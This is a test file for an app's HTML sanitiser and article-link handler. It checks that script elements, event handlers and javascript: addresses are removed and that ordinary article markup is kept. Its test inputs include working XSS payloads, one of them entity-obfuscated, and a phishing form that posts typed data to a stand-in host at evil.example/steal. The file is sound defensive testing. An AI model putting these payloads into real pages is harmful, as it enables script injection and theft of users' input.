import { describe, expect, it } from 'vitest'
import { articleLink, safeHtml } from './safeHtml'

/** Renders sanitised HTML and reports everything in it that could run. */
function runnableParts(html: string) {
  const host = document.createElement('div')
  host.innerHTML = safeHtml(html)
  // Takes in nested elements too, so a handler deep inside an svg is found as well as one on a
  // top-level tag.
  const elements = [...host.querySelectorAll('*')]
  return {
    host,
    scripts: host.querySelectorAll('script, iframe, object, embed').length,
    handlers: elements.flatMap((element) =>
      [...element.attributes].filter((attribute) => /^on/i.test(attribute.name)).map((a) => a.name),
    ),
    scriptAddresses: elements.flatMap((element) =>
      ['href', 'src', 'action', 'formaction', 'xlink:href']
        .map((name) => element.getAttribute(name) ?? '')
        .filter((value) => /^\s*(javascript|vbscript|data:text\/html)/i.test(value)),
    ),
  }
}

describe('safeHtml', () => {
  it.each([
    ['a script element', '<p>正文</p><script>window.ran = 1</script>'],
    ['a script split over case', '<p>正文</p><ScRiPt src="//evil.example/x.js"></ScRiPt>'],
    ['an onerror attribute', '<p>正文</p><img src="x.png" onerror="window.ran = 1">'],
    ['an onclick on a link', '<p>正文</p><a href="#" onclick="window.ran = 1">点我</a>'],
    ['a handler in svg', '<p>正文</p><svg><g onload="window.ran = 1"></g></svg>'],
    ['a javascript: link', '<p>正文</p><a href="javascript:window.ran=1">点我</a>'],
    [
      'a javascript: link with blanks and entities',
      '<p>正文</p><a href=" jav&#x09;ascript:alert(1)">点我</a>',
    ],
    [
      'a javascript: form action',
      '<p>正文</p><form action="javascript:alert(1)"><button>提交</button></form>',
    ],
    ['an iframe with javascript:', '<p>正文</p><iframe src="javascript:alert(1)"></iframe>'],
    ['an svg script', '<p>正文</p><svg><script>alert(1)</script></svg>'],
    ['a broken tag hiding a script', '<p>正文</p><img src=x onerror=alert(1)//'],
  ])('keeps the text and takes out %s', (_case, html) => {
    // Three separate checks, because a script can arrive as an element, as an `on…` attribute or
    // as an address. The text check keeps an implementation that returns nothing from passing.
    const parts = runnableParts(html)
    expect(parts.scripts).toBe(0)
    expect(parts.handlers).toEqual([])
    expect(parts.scriptAddresses).toEqual([])
    expect(parts.host.textContent).toContain('正文')
  })

  // The counterpart to the hostile cases: tightening the allowed tags or attributes too far fails
  // here.
  it('keeps the ordinary markup of an article', () => {
    const html =
      '<h3>要点</h3><p style="color: red">保留<strong>原始文件</strong></p>' +
      '<ul><li>尽早存证</li></ul><img src="https://cdn.example/a.png" alt="示意图">' +
      '<table><tr><td colspan="2">费用</td></tr></table>' +
      '<a href="https://veltora.example/help">了解更多</a>'
    const host = document.createElement('div')
    host.innerHTML = safeHtml(html)
    expect(host.querySelector('h3')?.textContent).toBe('要点')
    expect(host.querySelector('strong')?.textContent).toBe('原始文件')
    // The paragraph stays and only its style attribute goes, since `p` is an allowed tag while
    // `style` is not an allowed attribute.
    expect(host.querySelector('p')?.getAttribute('style')).toBeNull()
    expect(host.querySelector('td')?.getAttribute('colspan')).toBe('2')
    expect(host.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/a.png')
    expect(host.querySelector('a')?.getAttribute('href')).toBe('https://veltora.example/help')
  })

  it("keeps the sizes, titles and spans of an article's pictures, tables and lists, and no data or aria attribute", () => {
    const host = document.createElement('div')
    host.innerHTML = safeHtml(
      '<img src="a.png" alt="图" title="示意" width="20" height="10" data-track="1" aria-hidden="true">' +
        '<table><tr><td rowspan="2" colspan="3">费用</td></tr></table><ol start="3"><li>三</li></ol>',
    )
    const attributes = (selector: string) =>
      Object.fromEntries(
        [...host.querySelector(selector)!.attributes].map(({ name, value }) => [name, value]),
      )
    expect([attributes('img'), attributes('td'), attributes('ol')]).toEqual([
      { src: 'a.png', alt: '图', title: '示意', width: '20', height: '10' },
      { rowspan: '2', colspan: '3' },
      { start: '3' },
    ])
  })

  it.each([
    ['a style element', '<style>.vlt-titlebar { display: none }</style>'],
    ['an inline style', '<div style="position: fixed; inset: 0; z-index: 9999">登录</div>'],
    ["the app's own classes and ids", '<div class="van-overlay vlt-page" id="app">登录</div>'],
    [
      'a form that sends what is typed elsewhere',
      '<form action="https://evil.example/steal" method="post"><input name="phone"><textarea></textarea>' +
        '<select><option>1</option></select><button formaction="https://evil.example">登录</button></form>',
    ],
    ['a dialog and a popover', '<dialog open>登录</dialog><div popover>登录</div>'],
    ['a page-level tag', '<base href="https://evil.example/"><link rel="stylesheet" href="x.css"><meta>'],
    [
      'an svg or a frame',
      '<svg width="2000"><rect></rect></svg><iframe src="https://evil.example"></iframe>',
    ],
  ])('takes out %s', (_case, hostile) => {
    // The hostile markup follows a harmless paragraph, so each case also shows that removal leaves
    // neighbouring content in place.
    const host = document.createElement('div')
    host.innerHTML = safeHtml(`<p>正文</p>${hostile}`)
    const kept = [...host.querySelectorAll('*')]
    // `p` comes from the wrapper and `div` is an allowed tag, so both may remain; any other
    // surviving element is listed by name in the failure.
    expect(
      kept.map((element) => element.tagName.toLowerCase()).filter((tag) => !['p', 'div'].includes(tag)),
    ).toEqual([])
    // A kept `div` must be bare. For example, `<div class="van-overlay vlt-page" id="app">` may
    // survive only as `<div>`, with neither class nor id to match the app's rules.
    expect(kept.flatMap((element) => element.getAttributeNames())).toEqual([])
    expect(host.textContent).toContain('正文')
  })

  it.each([
    ['#/pages/home/allservice', { opens: 'in-app' }],
    ['#section-2', { opens: 'in-app' }],
    ['https://evil.example/login', { opens: 'outside', address: 'https://evil.example/login' }],
    ['//evil.example/x', { opens: 'outside', address: 'https://evil.example/x' }],
    [
      '/wap/privacyPolicy3.html',
      { opens: 'outside', address: 'https://app.example/wap/privacyPolicy3.html' },
    ],
    ['mailto:help@veltora.example', { opens: 'outside', address: 'mailto:help@veltora.example' }],
    ['', { opens: 'nothing' }],
    ['  ', { opens: 'nothing' }],
    [' #section-2', { opens: 'in-app' }],
    ['https://[bad', { opens: 'nothing' }],
  ])('a link to "%s" %o', (href, expected) => {
    expect(articleLink(href, 'https://app.example/index.html')).toEqual(expected)
  })

  // Each value sits in its own array because it.each spreads a row into arguments. The object row
  // shows that a non-string is refused rather than converted to text.
  it.each([[undefined], [null], [''], [42], [{ content: '<p>x</p>' }]])(
    'gives empty text for %s',
    (value) => {
      expect(safeHtml(value)).toBe('')
    },
  )
})
